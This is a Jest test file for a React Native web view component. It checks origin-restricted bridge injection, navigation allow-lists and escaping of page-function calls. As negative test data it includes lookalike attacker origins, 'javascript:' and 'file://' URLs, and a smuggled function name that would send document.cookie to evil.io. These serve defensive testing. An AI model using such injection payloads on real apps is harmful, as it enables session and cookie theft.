/*
 * Renders the phone web view over a fake of react-native-webview and checks the props it passes
 * and the scripts it injects. The scripts are run against small made-up pages, each with an origin
 * of its own, because the origin is checked inside the script when it runs. The other cases call
 * the view's callbacks directly, as the library would, and look at what they return or report.
 */
import { act, render } from '@testing-library/react-native';

import { PlatformWebView } from './platform_web_view';
import { fakeWebView, resetFakeWebView } from './testing/fake_react_native_webview';
import type { WebViewController, WebViewMessage } from './web_view_types';

// The component gets the same fake whose fakeWebView and reset function are imported above, so the
// cases can read what it rendered.
jest.mock('react-native-webview', () => jest.requireActual('./testing/fake_react_native_webview'));

/** A page's global scope, as far as the scripts run in it reach. */
function fakePage(origin: string) {
  const posted: string[] = [];
  const calls: unknown[][] = [];
  const page: Record<string, unknown> = {
    location: { origin },
    ReactNativeWebView: { postMessage: (text: string) => posted.push(text) },
    // Records the arguments of each call, so a case can tell whether the page's function was
    // reached and with what text.
    onUserInfo: (...args: unknown[]) => calls.push(args),
  };
  // The with block lets bare names in the script resolve to the page object as they would to a
  // browser's globals. It is allowed because a function built from text does not inherit this
  // module's strict mode.
  const run = (script: string) => new Function('window', `with (window) { ${script} }`)(page);
  return { page, posted, calls, run };
}

const PLATFORM = 'https://m.example.com';

/** Renders the view at `url`; `bridgeOrigin` null stands for a view without one. */
function renderWebView(url: string, bridgeOrigin: string | null = PLATFORM) {
  const messages: WebViewMessage[] = [];
  let controller: WebViewController | undefined;
  render(
    <PlatformWebView
      url={url}
      channelName="flutterApp"
      bridgeOrigin={bridgeOrigin ?? undefined}
      onMessage={(message) => messages.push(message)}
      onReady={(c) => (controller = c)}
    />,
  );
  // The controller is given as a function, so a case reads the variable when it asks and not its
  // value at this moment.
  return { messages, controller: () => controller };
}

// The fake's record of props and injected scripts is shared by the cases; without the reset, the
// count of injected scripts would include earlier ones.
beforeEach(resetFakeWebView);

describe('PlatformWebView on phones', () => {
  it.each([
    ['https://m.example.com/v3/#/produceDetail?id=1', { uri: 'https://m.example.com/v3/#/produceDetail?id=1' }],
    ['javascript:alert(1)', { html: '' }],
    ['file:///data/user/0/app/files/token', { html: '' }],
    ['', { html: '' }],
  ])('opens %j as %j', (url, source) => {
    renderWebView(url);
    expect(fakeWebView.props?.source).toEqual(source);
  });

  it('gives the main frame of a page of the bridge origin a "flutterApp" channel that posts through the web view', () => {
    renderWebView('https://m.example.com/v3/');
    // Both flags keep injected scripts out of frames, which may belong to other sites.
    expect(fakeWebView.props).toMatchObject({
      injectedJavaScriptBeforeContentLoadedForMainFrameOnly: true,
      injectedJavaScriptForMainFrameOnly: true,
    });
    const page = fakePage('https://m.example.com');
    // Nothing has run so far: the view just holds the script as a prop, and the case plays the
    // browser's part by running it.
    page.run(fakeWebView.props!.injectedJavaScriptBeforeContentLoaded!);
    (page.page.flutterApp as { postMessage: (text: string) => void }).postMessage('{"method":"getUserInfo"}');
    expect(page.posted).toEqual(['{"method":"getUserInfo"}']);
  });

  it.each([
    ['a page of another site', 'https://evil.io'],
    ['a site whose name starts like the platform', 'https://m.example.com.evil.io'],
    ['the platform host over plain http', 'http://m.example.com'],
    ['the platform host at another port', 'https://m.example.com:8443'],
  ])('gives no channel to %s', (_case, origin) => {
    renderWebView('https://m.example.com/v3/');
    const page = fakePage(origin);
    page.run(fakeWebView.props!.injectedJavaScriptBeforeContentLoaded!);
    expect(page.page.flutterApp).toBeUndefined();
  });

  it('injects no channel at all without a bridge origin', () => {
    // Null and not undefined, since undefined would bring the helper's default origin back.
    renderWebView('https://m.example.com/v3/', null);
    expect(fakeWebView.props!.injectedJavaScriptBeforeContentLoaded).toBeUndefined();
  });

  const platformPage = 'https://m.example.com/v3/#/produceDetail?id=1';
  const outsidePage = 'https://news.example.org/a/1';
  // The columns are the address opened, a label, the next address, whether it loads in the top
  // frame, and whether it may load. The site opened first matters: the third site is refused from
  // the outside page, while that page's own site and the platform are let through. A frame inside
  // the page may show another site.
  it.each([
    [platformPage, 'another platform page', 'https://m.example.com/v3/#/newsDetail?id=2', true, true],
    [platformPage, 'a page of another site', 'https://evil.io/phish', true, false],
    [platformPage, 'a site whose name starts like the platform', 'https://m.example.com.evil.io/v3/', true, false],
    [platformPage, 'the platform host over plain http', 'http://m.example.com/v3/', true, false],
    [platformPage, 'a script address', 'javascript:alert(1)', true, false],
    [platformPage, 'an app link', 'intent://scan/#Intent;scheme=zxing;end', true, false],
    [platformPage, 'the empty page', 'about:blank', true, true],
    [platformPage, 'a frame of another site inside the page', 'https://video.example.net/embed/1', false, true],
    [outsidePage, 'another page of the site it opened', 'https://news.example.org/a/2', true, true],
    [outsidePage, 'a platform page', 'https://m.example.com/v3/#/', true, true],
    [outsidePage, 'a third site', 'https://evil.io/', true, false],
  ])('opened at %s, goes on to %s: %s', (opened, _case, url, isTopFrame, loads) => {
    renderWebView(opened);
    expect(fakeWebView.props!.onShouldStartLoadWithRequest!({ url, isTopFrame })).toBe(loads);
  });

  it('lets every address reach its own check, so that none is handed to another app', () => {
    renderWebView(platformPage);
    // The library hands an address outside this list to the system without asking
    // onShouldStartLoadWithRequest, so the list must let everything through for that check to
    // decide.
    expect(fakeWebView.props!.originWhitelist).toEqual(['*']);
  });

  it('reports each message with the address of the page that sent it', () => {
    const view = renderWebView('https://m.example.com/v3/');
    act(() => fakeWebView.props!.onMessage!({ nativeEvent: { data: 'hello', url: 'https://m.example.com/v3/#/a' } }));
    expect(view.messages).toEqual([{ data: 'hello', pageUrl: 'https://m.example.com/v3/#/a' }]);
  });

  it('hands over a controller whose call reaches the page only while it is at the given origin', () => {
    const view = renderWebView('https://m.example.com/v3/');
    // The text holds a single quote and two backslashes, which must survive being written into a
    // script: the page has to receive it character for character.
    const json = '{"loginToken":"it\'s\\\\"}';
    view.controller()!.callPageFunction('onUserInfo', json, 'https://m.example.com');
    // The script is injected without knowing where the page is by then; the same script is run
    // below on two pages to show that its own check decides.
    expect(fakeWebView.injected).toHaveLength(1);

    const samePage = fakePage('https://m.example.com');
    samePage.run(fakeWebView.injected[0]);
    expect(samePage.calls).toEqual([[json]]);

    const movedOn = fakePage('https://m.example.com.evil.io');
    movedOn.run(fakeWebView.injected[0]);
    expect(movedOn.calls).toEqual([]);
  });

  it('injects nothing for a function name that is not a plain identifier', () => {
    const view = renderWebView('https://m.example.com/v3/');
    // The name becomes part of the script, so one that holds more than an identifier would run as
    // code; it is refused before injection, even though it ends in a real function name.
    view.controller()!.callPageFunction('fetch("https://evil.io/?t="+document.cookie);onUserInfo', '{}', 'https://m.example.com');
    expect(fakeWebView.injected).toEqual([]);
  });
});
